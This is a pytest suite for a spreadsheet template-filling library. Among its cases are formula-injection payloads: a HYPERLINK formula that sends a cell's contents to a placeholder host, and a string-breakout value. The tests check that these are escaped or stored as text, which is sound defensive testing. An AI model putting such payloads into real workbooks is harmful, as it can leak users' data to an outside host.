"""GridFill on what real workbooks and real values bring: array constants in
formulas, far-apart cells, values the file cannot hold, string values that
look like formulas, page headers and footers, frames that fail half way, and
values whose code changes what the fill walks."""

import datetime
import gc
import json
import signal
import subprocess
import sys
import time
from decimal import Decimal
from fractions import Fraction

import numpy as np
import pandas as pd
import pytest
from openpyxl import Workbook, load_workbook
from openpyxl.formula.tokenizer import Tokenizer
from openpyxl.worksheet.worksheet import Worksheet

from murvel.gridfill import GridFill


def template_of(path, cells, setup=None):
    wb = Workbook()
    ws = wb.active
    for coordinate, value in cells.items():
        ws[coordinate] = value
    if setup:
        setup(ws)
    wb.save(path)
    return str(path)


def run(tmp_path, cells, env, setup=None, **options):
    template = template_of(tmp_path / "t.xlsx", cells, setup)
    out = str(tmp_path / "o.xlsx")
    options.setdefault("restore", False)
    unresolved = GridFill(**options)(template, out, env)
    return unresolved, load_workbook(out).active


class Counted:
    def __init__(self, value):
        self.value, self.calls = value, 0

    def __call__(self):
        self.calls += 1
        return self.value


# ------------------------------------------------------ formulas and arrays

FORMULAS = [
    # (cell text, filled text, unresolved)
    ('=LOOKUP(A1,{0,10,20},{"low","mid","high"})', None, []),
    ("=SUMPRODUCT({1,2,3},{4,5,6})", None, []),
    ("=INDEX({0.03;0.1;0.2},2)", None, []),
    ("=AND({TRUE,false})", None, []),
    ("=SUM({-1,+2.5,1E3,-.5e-2; 4 , 5})", None, []),
    ('=MATCH(1,{1,#N/A,#DIV/0!;"a""b",FALSE,#NAME?})', None, []),
    ("=B2*{rate}", "=B2*0.2", []),
    ('=CONCATENATE("{name}", "!")', '=CONCATENATE("Ann", "!")', []),
    ("=SUM({1,2})*{rate}+{rate}", "=SUM({1,2})*0.2+0.2", []),
    ("=INDEX({a;1},1)", None, ["a;1"]),  # not constants: still a placeholder
    ("=SUM({1,,2})", None, ["1,,2"]),
    ("x {1,2,3}", "x (1, 2, 3)", []),  # text, not a formula: the placeholder rules
]


@pytest.mark.parametrize("text, filled, unresolved", FORMULAS)
def test_array_constants_in_formulas_are_not_placeholders(tmp_path, text, filled, unresolved):
    rate = Counted(0.2)
    got, ws = run(tmp_path, {"A1": 15, "B1": text.replace("{rate}", "{rate()}")}, {"rate": rate, "name": "Ann"})
    assert got == unresolved
    assert ws["B1"].value == (filled or text)
    assert ws["B1"].data_type == ("f" if text.startswith("=") else "s")
    assert rate.calls == text.count("{rate}")  # once per inline occurrence


def test_double_brace_placeholder_beside_an_array_constant(tmp_path):
    got, ws = run(tmp_path, {"A1": "=SUM({1,2})+{{rate}}"}, {"rate": 3}, pattern="{{}}")
    assert got == [] and ws["A1"].value == "=SUM({1,2})+3"


# ----------------------------------------------------- values are data, not formulas

INJECTION = [
    # (cell, env, expected cell values and data types)
    ({"A1": "{v}"}, {"v": '=HYPERLINK("http://x","y")'}, {"A1": ('=HYPERLINK("http://x","y")', "s")}),
    ({"A1": "{v}"}, {"v": b"=1+1"}, {"A1": ("=1+1", "s")}),
    ({"A1": "{a}{b}"}, {"a": "=1", "b": "+1"}, {"A1": ("=1+1", "s")}),
    ({"A1": "{df}"}, {"df": pd.DataFrame({"a": ["=1+1", 2], "b": ["x", "=SUM(A1:A2)"]})},
     {"A1": ("=1+1", "s"), "B2": ("=SUM(A1:A2)", "s"), "A2": (2, "n")}),
    ({"A1": "=B2*{rate}"}, {"rate": "=3"}, {"A1": ('=B2*"=3"', "f")}),
    ({"A1": '=CONCATENATE("{name}", "!")'}, {"name": "=x"}, {"A1": ('=CONCATENATE("=x", "!")', "f")}),
]


@pytest.mark.parametrize("cells, env, expected", INJECTION)
def test_string_values_are_stored_as_text_and_template_formulas_stay(tmp_path, cells, env, expected):
    got, ws = run(tmp_path, cells, env)
    assert got == []
    assert {c: (ws[c].value, ws[c].data_type) for c in expected} == expected


def test_frame_values_that_look_like_placeholders_are_filled_as_text_with_recurse(tmp_path):
    frame = pd.DataFrame({"a": ["{v}", "{v}", "x{v}"]})
    got, ws = run(tmp_path, {"A1": "{df}", "A5": "end"}, {"df": frame, "v": "=2"}, recurse=True)
    assert got == []
    assert [(ws[c].value, ws[c].data_type) for c in ("A1", "A2", "A3")] == [("{v}", "s"), ("=2", "s"), ("x=2", "s")]


# ------------------------------------------- values inside a template's formula

ATTACK = '1+HYPERLINK("http://x.invalid/?d="&A1,"click")'
BREAKOUT = '", HYPERLINK("http://x.invalid","details"), "'

IN_FORMULAS = [
    # (formula, value, filled formula; None: listed, the formula kept)
    ("=B2*{v}", 0.2, "=B2*0.2"),
    ("=B2*{v}", -3, "=B2*-3"),
    ("=B2*{v}", 1e-05, "=B2*1e-05"),
    ("=B2*{v}", Decimal("2.50"), "=B2*2.5"),
    ("=B2*{v}", Fraction(1, 4), "=B2*0.25"),
    ("=B2*{v}", np.int64(7), "=B2*7"),
    ("=B2*{v}", np.float32(0.5), "=B2*0.5"),
    ("=IF({v},1,2)", True, "=IF(TRUE,1,2)"),
    ("=B2*{v}", ATTACK, '=B2*"1+HYPERLINK(""http://x.invalid/?d=""&A1,""click"")"'),
    ('=CONCATENATE("Dear ", "{v}")', BREAKOUT,
     '=CONCATENATE("Dear ", """, HYPERLINK(""http://x.invalid"",""details""), """)'),
    ('=CONCATENATE("{v}", {v}, "a""{v}")', 'say "hi"',
     '=CONCATENATE("say ""hi""", "say ""hi""", "a""say ""hi""")'),
    ('="Rate: {v} / {v}"', 2.5, '="Rate: 2.5 / 2.5"'),
    ('="{v}"', False, '="False"'),
    ("='{v}'!A1+1", "Bob's \"Q1\"", "='Bob''s \"Q1\"'!A1+1"),
    ("='[Book.xlsx]{v}'!A1", "Q1", "='[Book.xlsx]Q1'!A1"),
    ('=LEN("{v}")', "x" * 255, '=LEN("' + "x" * 255 + '")'),
    ("=B2*{v}", None, None),
    ("=B2*{v}", datetime.date(2024, 1, 2), None),
    ("=B2*{v}", [1], None),
    ("=B2*{v}", b"1", None),
    ("=B2*{v}", float("nan"), None),
    ("=B2*{v}", float("inf"), None),
    ("=B2*{v}", 10 ** 400, None),
    ('="{v}"', None, None),
    ("=SUM(T[{v}])", "Amount", None),   # a structured reference takes no value
    ('=LEN("{v}")', "x" * 256, None),   # a text constant holds 255 characters
    ('=LEN("a{v}")', "x" * 255, None),
    ("=B2*{v}", "y" * 9000, None),      # past a formula's length
]


def functions(formula):
    return [t.value for t in Tokenizer(formula).items if t.type == "FUNC" and t.subtype == "OPEN"]


@pytest.mark.parametrize("formula, value, filled", IN_FORMULAS,
                         ids=[f"{f[:30]}-{type(v).__name__}-{i}" for i, (f, v, _) in enumerate(IN_FORMULAS)])
def test_a_value_inside_a_formula_goes_in_as_data(tmp_path, formula, value, filled):
    v = Counted(value)
    got, ws = run(tmp_path, {"A1": formula.replace("{v}", "{v()}"), "A2": "{v()}!"}, {"v": v})
    assert got == ([] if filled is not None else ["v()"])
    assert ws["A1"].value == (filled or formula.replace("{v}", "{v()}"))
    assert ws["A1"].data_type == "f"
    if filled:  # no function call came with the data
        assert functions(filled) == functions(formula.replace("{v}", "0"))
    # one evaluation per placeholder found, as outside formulas (A2: one more)
    assert v.calls == formula.count("{v}") + 1


def test_formula_values_through_the_command_line_rows(tmp_path):
    wb = Workbook()
    ws = wb.active
    ws["B2"], ws["C2"], ws["D2"], ws["E2"] = 10, "=B2*{rate}", "{name}", '=CONCATENATE("Dear ", "{name}")'
    wb.save(tmp_path / "t.xlsx")
    (tmp_path / "rows.json").write_text(json.dumps([{"rate": ATTACK, "name": BREAKOUT}, {"rate": 0.5, "name": "Ann"}]))
    done = subprocess.run([sys.executable, "-m", "murvel", "batch", "t.xlsx", "--rows", "rows.json",
                           "-o", "out/{index}.xlsx", "-q"], cwd=tmp_path, capture_output=True, text=True, timeout=120)
    assert done.returncode == 0, done.stderr
    first, second = (load_workbook(tmp_path / "out" / f"{i}.xlsx").active for i in (0, 1))
    assert first["C2"].value == '=B2*"1+HYPERLINK(""http://x.invalid/?d=""&A1,""click"")"'
    assert (first["D2"].value, first["D2"].data_type) == (BREAKOUT, "s")
    assert functions(first["E2"].value) == ["CONCATENATE("]
    assert (second["C2"].value, second["E2"].value) == ("=B2*0.5", '=CONCATENATE("Dear ", "Ann")')


# ------------------------------------------------- values the file cannot hold

UTC = datetime.timezone.utc
UNSAVEABLE = {
    "datetime": datetime.datetime(2024, 5, 1, 9, 30, tzinfo=UTC),
    "time": datetime.time(9, 30, tzinfo=UTC),
    "Timestamp": pd.Timestamp("2024-05-01 09:30", tz="Europe/Paris"),
    "frame": pd.DataFrame({"n": [1, 2], "when": pd.to_datetime(["2024-05-01", "2024-05-02"]).tz_localize("UTC")}),
}


@pytest.mark.parametrize("value", UNSAVEABLE.values(), ids=UNSAVEABLE.keys())
def test_a_time_zone_fails_its_placeholder_only(tmp_path, value):
    cells = {"A1": "{when}", "B2": 7, "A4": "Dear {name}"}
    got, ws = run(tmp_path, cells, {"when": value, "name": "Ann"}, restore=True)
    assert got == ["when"]
    assert (ws["A1"].value, ws["B2"].value, ws["A4"].value) == ("{when}", 7, "Dear Ann")
    assert ws["A2"].value is None and ws.max_row == 4


def test_naive_times_are_still_typed_cells(tmp_path):
    got, ws = run(tmp_path, {"A1": "{a}", "A2": "{b}"}, {"a": datetime.datetime(2024, 5, 1), "b": pd.Timestamp("2024-05-01")})
    assert got == [] and ws["A1"].value == ws["A2"].value == datetime.datetime(2024, 5, 1)


# ------------------------------------------------ a frame whole or not at all

def test_a_frame_that_fails_at_its_third_row_leaves_the_block_as_it_was(tmp_path):
    frame = pd.DataFrame({"a": [datetime.datetime(2024, 1, 1), 2, 3], "b": [4, 5, [6]]})
    cells = {"A1": "{df}", "B1": 5, "B2": "=1+1", "C9": "end", "D1": "{df}"}
    got, ws = run(tmp_path, cells, {"df": frame})
    assert got == ["df", "df"]
    assert {c: ws[c].value for c in ("A1", "B1", "B2", "D1")} == {"A1": "{df}", "B1": 5, "B2": "=1+1", "D1": "{df}"}
    assert ws["A1"].number_format == "General" and ws["B2"].data_type == "f"
    assert sorted(ws._cells) == sorted(load_workbook(tmp_path / "t.xlsx").active._cells)  # no cell added


# ------------------------------------------------------------ far-apart cells

@pytest.mark.parametrize("far", [["XFD1", "A1048576"], ["A100000"], ["CV1000", "B3"]])
def test_only_the_stored_cells_are_visited_and_none_is_added(tmp_path, far):
    cells = {"A1": "{title}", **{c: f"note {{title}} {c}" for c in far}}
    template = template_of(tmp_path / "t.xlsx", cells)
    start = time.perf_counter()
    load_workbook(template).save(str(tmp_path / "plain.xlsx"))
    plain = time.perf_counter() - start
    start = time.perf_counter()
    assert GridFill(restore=False)(template, str(tmp_path / "o.xlsx"), {"title": "T"}) == []
    assert time.perf_counter() - start < 10 * plain + 1
    ws = load_workbook(tmp_path / "o.xlsx").active
    assert sorted(ws._cells) == sorted(load_workbook(template).active._cells)
    assert [ws[c].value for c in far] == [f"note T {c}" for c in far]


# -------------------------------------------------- page headers and footers

def headers(ws):
    ws.oddHeader.center.text = "Report {title} &P"
    ws.oddHeader.left.text = "{missing}"
    ws.evenHeader.right.text = "{company}"
    ws.oddFooter.right.text = "{n()} of {n()}"
    ws.firstFooter.left.text = "{title}"


def test_page_headers_and_footers_are_filled_after_the_cells(tmp_path):
    n = Counted(3)
    env = {"title": "Q3", "company": "A&B", "n": n}
    got, ws = run(tmp_path, {"A1": "{missing}", "B1": "{title}"}, env, setup=headers, restore=True)
    assert got == ["missing", "missing"]  # the cell's, then the header's
    assert n.calls == 2
    assert ws.oddHeader.center.text == "Report Q3 &P"
    assert ws.oddHeader.left.text == "{missing}"
    assert ws.evenHeader.right.text == "A&&B"  # a literal ampersand
    assert ws.oddFooter.right.text == "3 of 3"
    assert ws.firstFooter.left.text == "Q3"
    assert ws["B1"].value == "Q3"


def test_failures_in_headers_follow_the_documented_order(tmp_path):
    def setup(ws):
        ws.firstFooter.right.text = "{f6}"
        ws.oddFooter.left.text = "{f4}"
        ws.evenHeader.center.text = "{f2}"
        ws.oddHeader.right.text = "{f1b}"
        ws.oddHeader.left.text = "{f1a}"
        ws.evenFooter.center.text = "{f5}"
        ws.firstHeader.left.text = "{f3}"

    got, _ = run(tmp_path, {"A1": "{c}"}, {}, setup=setup)
    assert got == ["c", "f1a", "f1b", "f2", "f3", "f4", "f5", "f6"]


# ------------------------------------- caller code that changes what is walked

def test_values_that_empty_the_sheet_and_the_workbook_while_it_is_filled(tmp_path):
    def wreck():
        for obj in gc.get_objects():
            if isinstance(obj, Worksheet):
                obj._cells.clear()
                obj.parent._sheets.clear()
        return "gone"

    cells = {f"A{r}": "{wreck()} {x}" for r in range(1, 30)}
    cells.update({"B1": "{df}", "C3": "{x}"})
    template = template_of(tmp_path / "t.xlsx", cells)
    env = {"wreck": wreck, "x": 1, "df": pd.DataFrame({"a": [1, 2]})}
    with pytest.raises(IndexError, match="visible"):  # the library saves no workbook without sheets
        GridFill(restore=False)(template, str(tmp_path / "o.xlsx"), env)


def test_an_interrupt_during_the_scan_ends_the_call(tmp_path):
    wb = Workbook()
    ws = wb.active
    ws["A1"] = "go {start()}"
    for r in range(2, 2002):
        ws.append([f"text {r}.{c}" for c in range(5)])
    template = str(tmp_path / "t.xlsx")
    wb.save(template)

    def interrupt(signum, frame):
        raise KeyboardInterrupt

    def start():
        signal.setitimer(signal.ITIMER_REAL, 0.001)
        return "started"

    previous = signal.signal(signal.SIGALRM, interrupt)
    try:
        with pytest.raises(KeyboardInterrupt):
            GridFill(restore=False)(template, str(tmp_path / "o.xlsx"), {"start": start})
    finally:
        signal.setitimer(signal.ITIMER_REAL, 0)
        signal.signal(signal.SIGALRM, previous)
    assert not (tmp_path / "o.xlsx").exists()
